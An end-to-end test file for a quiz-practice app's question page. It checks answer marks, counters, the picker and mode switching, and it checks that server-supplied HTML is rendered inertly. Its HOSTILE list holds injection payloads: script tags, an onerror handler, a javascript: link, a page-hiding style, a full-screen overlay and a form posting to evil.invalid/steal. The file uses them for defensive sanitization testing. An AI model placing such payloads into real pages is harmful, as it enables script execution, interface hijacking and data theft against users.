/*
 * Runs sequential practice against the sample bank and checks marks, counts, the picker and the
 * change of pages, then feeds the same question page unwanted server HTML and checks that it has
 * no effect. Expected answers are not written out: they come from the bank through bankQuestion
 * and wrongLetter. Practice follows the order of `bank.ids`, so index 0 there is progress 1 on the
 * page. Most tests start from practice(), but the HTML test opens the page itself because its
 * rewrite has to be in place before practice starts.
 */
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { screenshot } from './harness';
import {
  appPath,
  bank,
  bankQuestion,
  counters,
  jumpTo,
  marks,
  next,
  openHome,
  openPicker,
  questionPage,
  rewriteBodies,
  startOrderPractice,
  tapOption,
  wrongLetter,
} from './questionSteps';
import { appSuite } from './suite';

const suite = appSuite();
/**
 * Ends the expected progress texts, so they follow the size of the bank.
 */
const total = bank.ids.length;

async function practice(): Promise<Page> {
  const page = await suite.open(appPath());
  await openHome(page);
  await startOrderPractice(page);
  return page;
}

/**
 * questionPage leaves out pages marked aria-hidden, so this is the route of the page being shown.
 */
const route = (page: Page) => questionPage(page).getAttribute('data-route');

describe('the question page in sequential practice', () => {
  it('is replaced by its twin every 10 questions with the same run, and back returns to the tab', async () => {
    const page = await practice();
    await screenshot(page, 'question');
    // One wrong answer makes the counts differ from a fresh run, so a twin that started over would
    // be noticed.
    await tapOption(page, wrongLetter(bankQuestion(0)));
    await expect(counters(page)).resolves.toEqual({ wrong: '1', right: '0' });
    // Nine steps lead to question 10, still on the first page. Question 11 opens the next block of
    // ten and with it the twin.
    for (let i = 2; i <= 10; i++) await next(page, `${i}/${total}`);
    await expect(route(page)).resolves.toBe('/Question');
    await next(page, `11/${total}`);
    await page.locator('[data-route="/Question1"]').waitFor();
    await page.locator('[data-route="/Question"]').waitFor({ state: 'detached' });
    // The twin shows the same run: its progress and counts go on.
    await expect(counters(page)).resolves.toEqual({ wrong: '1', right: '0' });
    // A single back press must reach the tab, which works only if the twin took the first page's
    // place and was not stacked on it.
    await questionPage(page).getByLabel('返回').click();
    await page.locator('[data-route^="/Question"]').waitFor({ state: 'detached' });
    // The run is over and the tab counts again, with the answer given.
    await page.waitForFunction(
      (text) => document.querySelector('[data-testid="order-count"]')?.textContent === text,
      `1/${total}`,
    );
  });

  // The table below is built while the tests are collected, before a page exists, so the index has
  // to come from the bank.
  const single = bank.ids.findIndex((id) => bank.get(id)!.type === 1);
  it.each([
    ['true/false', 0],
    ['single choice', single],
  ])(
    'marks a wrong %s answer with the cross, the key with the check, and shows the analysis',
    async (kind, index) => {
      const page = await practice();
      // Question 0 is already showing, so the picker, and the fake clock that comes with it, is
      // needed only for later ones.
      if (index > 0) await jumpTo(page, index);
      const q = bankQuestion(index);
      const wrong = wrongLetter(q);
      await tapOption(page, wrong);
      // The expected marks start as plain for as many letters as there are options, then the key
      // and the tapped letter overwrite theirs. With four options and key C, wrongLetter gives A,
      // and the result is A wrong, B plain, C key, D plain.
      const plain = Object.fromEntries(
        ['A', 'B', 'C', 'D'].slice(0, JSON.parse(q.options).length).map((l) => [l, 'plain']),
      );
      await expect(marks(page)).resolves.toEqual({ ...plain, [q.answer]: 'key', [wrong]: 'wrong' });
      const line = questionPage(page).getByTestId('answer-line');
      await expect(line.innerText()).resolves.toMatch(
        new RegExp(`答案\\s*${q.answer}\\s*您选择\\s*${wrong}`),
      );
      await expect(questionPage(page).getByTestId('analysis').isVisible()).resolves.toBe(true);
      // A judged answer is final: tapping the right option afterwards must change neither the
      // marks nor the counts.
      await tapOption(page, q.answer);
      await expect(marks(page)).resolves.toEqual({ ...plain, [q.answer]: 'key', [wrong]: 'wrong' });
      await expect(counters(page)).resolves.toEqual({ wrong: '1', right: '0' });
      if (kind !== 'true/false') return;
      await screenshot(page, 'question-answered-wrong');
      await questionPage(page).getByTestId('analysis').scrollIntoViewIfNeeded();
      await screenshot(page, 'question-analysis');
    },
  );

  it('marks multiple choice per tap, shows the rest of the key after 确定答案', async () => {
    const page = await practice();
    const index = bank.ids.findIndex((id) => bank.get(id)!.type === 2);
    const q = bankQuestion(index);
    await jumpTo(page, index);
    const right = q.answer[0];
    const wrong = wrongLetter(q);
    await tapOption(page, right);
    await tapOption(page, wrong);
    const shown = await marks(page);
    expect(shown[right]).toBe('right');
    expect(shown[wrong]).toBe('wrong');
    // Key letters not yet tapped must stay plain, or the page would give them away before the
    // answer is confirmed.
    for (const letter of q.answer.slice(1)) expect(shown[letter]).toBe('plain');
    await questionPage(page).getByText('确定答案').click();
    await questionPage(page).getByTestId('answer-line').waitFor();
    const after = await marks(page);
    // With key ABD the taps are A and C: A shows right, C shows wrong, and B and D turn from plain
    // to key on confirming.
    for (const letter of q.answer.slice(1)) expect(after[letter]).toBe('key');
    await expect(questionPage(page).getByText('确定答案').count()).resolves.toBe(0);
    // One right letter earns no part credit; the question counts once, as wrong.
    await expect(counters(page)).resolves.toEqual({ wrong: '1', right: '0' });
  });

  it('背题 shows the key at once and takes no taps; the mode is kept for the next run', async () => {
    const page = await practice();
    await questionPage(page).locator('[data-mode="背题"]').click();
    const q = bankQuestion(0);
    // Expecting exactly A and B relies on the bank's first question having two options.
    await expect(marks(page)).resolves.toEqual({
      A: q.answer === 'A' ? 'key' : 'plain',
      B: q.answer === 'B' ? 'key' : 'plain',
    });
    await tapOption(page, wrongLetter(q));
    await expect(counters(page)).resolves.toEqual({ wrong: '0', right: '0' });
    // The pattern ends right after the key, so a 您选择 part left by the ignored tap would fail it.
    await expect(questionPage(page).getByTestId('answer-line').innerText()).resolves.toMatch(
      new RegExp(`^答案\\s*${q.answer}$`),
    );
    await screenshot(page, 'question-remember');
    await questionPage(page).getByLabel('返回').click();
    await startOrderPractice(page);
    // Leaving ended the first run, so the pressed state seen here can only come from the kept
    // mode.
    await expect(questionPage(page).locator('[data-mode="背题"]').getAttribute('aria-pressed')).resolves.toBe(
      'true',
    );
  });

  it('the picker shows results by colour, rings the current question, and 清除记录 starts over', async () => {
    const page = await practice();
    await tapOption(page, wrongLetter(bankQuestion(0)));
    await next(page, `2/${total}`);
    // The whole key serves as the option letter, which works because question 2 has a
    // single-letter key.
    await tapOption(page, bankQuestion(1).answer);
    await next(page, `3/${total}`);
    const grid = await openPicker(page);
    await screenshot(page, 'question-picker');
    const states = await grid
      .locator('[data-circle]')
      .evaluateAll((cs) =>
        cs.slice(0, 3).map((c) => [c.getAttribute('data-state'), c.hasAttribute('data-current')]),
      );
    // The states are attribute strings: 'false' for the wrong answer, 'true' for the right one,
    // 'none' for no answer yet. The second value says whether the circle is the current one.
    expect(states).toEqual([
      ['false', false],
      ['true', false],
      ['none', true],
    ]);
    // Seven to a row on a 412-wide phone, the rows spread over the width.
    const firstRow = await grid.locator('[data-row="0"] [data-circle]').count();
    expect(firstRow).toBe(7);
    const rects = await grid
      .locator('[data-row="0"] [data-circle]')
      .evaluateAll((cs) =>
        cs.map((c) => c.getBoundingClientRect()).map((r) => [Math.round(r.left), Math.round(r.width)]),
      );
    expect(rects[0][1]).toBe(40);
    // Left plus width is the seventh circle's right edge, which must pass 372. Circles packed to
    // the left in steps of 50 would end near 350.
    expect(rects[6][0] + rects[6][1]).toBeGreaterThan(412 - 40);
    await expect(page.getByTestId('picker-progress').innerText()).resolves.toContain(`3/${total}`);

    await page.getByText('清除记录').click();
    await grid.waitFor({ state: 'detached' });
    await page.waitForFunction(
      (text) =>
        document
          .querySelector('[data-route^="/Question"]:not([aria-hidden]) [data-testid="progress"]')
          ?.textContent?.trim() === text,
      `1/${total}`,
    );
    await expect(counters(page)).resolves.toEqual({ wrong: '0', right: '0' });
    await expect(questionPage(page).getByTestId('question-title').innerText()).resolves.toContain(
      bankQuestion(0).title,
    );
    await expect(questionPage(page).getByTestId('answer-line').count()).resolves.toBe(0);
  });
});

/**
 * Each pair holds a label, printed when the check fails, and the HTML for one question. Running
 * code would set window.__pwned; the other entries would leave an element with a known id, a link
 * target or an extra style sheet. A new entry needs a trace that the report below looks for.
 */
const HOSTILE: [string, string][] = [
  ['script', '<p>说明</p><script>window.__pwned = "script"</script>'],
  ['img onerror', '<img src="https://invalid.invalid/x.png" onerror="window.__pwned = \'img\'">'],
  ['javascript link', '<a href="javascript:window.__pwned = \'link\'" id="evil-link">点此查看</a>'],
  ['style', '<style>body { display: none !important } * { color: red !important }</style><p>样式</p>'],
  [
    'fixed overlay',
    '<div style="position:fixed;inset:0;z-index:2147483647;background:red" id="evil-overlay">遮罩</div>',
  ],
  [
    'form',
    '<form action="https://evil.invalid/steal" id="evil-form"><input name="p"><button>提交</button></form>',
  ],
];

describe('server HTML on the question page', () => {
  it('runs nothing and changes nothing outside the analysis and the skill', async () => {
    // Enough free skills that every skill shows in full, so its HTML is rendered too.
    await suite.server.control('config', { freeQuestionCount: 100 });
    const page = await suite.open(appPath());
    const dialogs: string[] = [];
    // With a listener attached, Playwright leaves closing the dialog to it; without the dismiss
    // the page would hang.
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    // Entry i goes to question i of the bank, in both the analysis and the skill; the remaining
    // questions pass through unchanged.
    const byId = new Map(bank.ids.slice(0, HOSTILE.length).map((id, i) => [id, HOSTILE[i][1]]));
    await rewriteBodies(page, (q) =>
      byId.has(q.questionId)
        ? { ...q, analysis: byId.get(q.questionId)!, skillText: byId.get(q.questionId)! }
        : q,
    );
    await openHome(page);
    await startOrderPractice(page);
    // The app's own style sheets are counted before the first answer, so one added by the HTML
    // shows up as a difference.
    const sheets = await page.evaluate(() => document.styleSheets.length);
    for (let i = 0; i < HOSTILE.length; i++) {
      await tapOption(page, 'A');
      await questionPage(page).getByTestId('analysis').waitFor();
      // Waiting for visibility could hang here, because HTML reduced to nothing has no size.
      await questionPage(page).getByTestId('skill-html').waitFor({ state: 'attached' });
      // Everything is gathered in one call, so all values describe the same moment. The zero for
      // `forms` also relies on the app itself having no form, input or bare inline script on this
      // page.
      const report = await page.evaluate(() => {
        const w = window as { __pwned?: string };
        const panel = document.querySelector('[data-route^="/Question"]:not([aria-hidden])')!;
        // 206 is the middle of the 412-wide screen. This notices a cover lying outside the
        // question panel, while an overlay inside the panel is caught by its id under `forms`.
        const centre = document.elementFromPoint(206, 300);
        return {
          pwned: w.__pwned ?? null,
          forms: document.querySelectorAll('form, input, #evil-overlay, script:not([src]):not([type])')
            .length,
          links: document.querySelectorAll('#evil-link[href]').length,
          styles: document.styleSheets.length,
          bodyShown: getComputedStyle(document.body).display !== 'none',
          centreInPage: !!centre && panel.contains(centre),
        };
      });
      expect(report, HOSTILE[i][0]).toEqual({
        pwned: null,
        forms: 0,
        links: 0,
        styles: sheets,
        bodyShown: true,
        centreInPage: true,
      });
      // The last question is not left, so the screenshot below still shows it.
      if (i < HOSTILE.length - 1) await next(page, `${i + 2}/${total}`);
    }
    await questionPage(page).getByTestId('skill').scrollIntoViewIfNeeded();
    await screenshot(page, 'question-hostile-html');
    expect(dialogs).toEqual([]);
  });
});
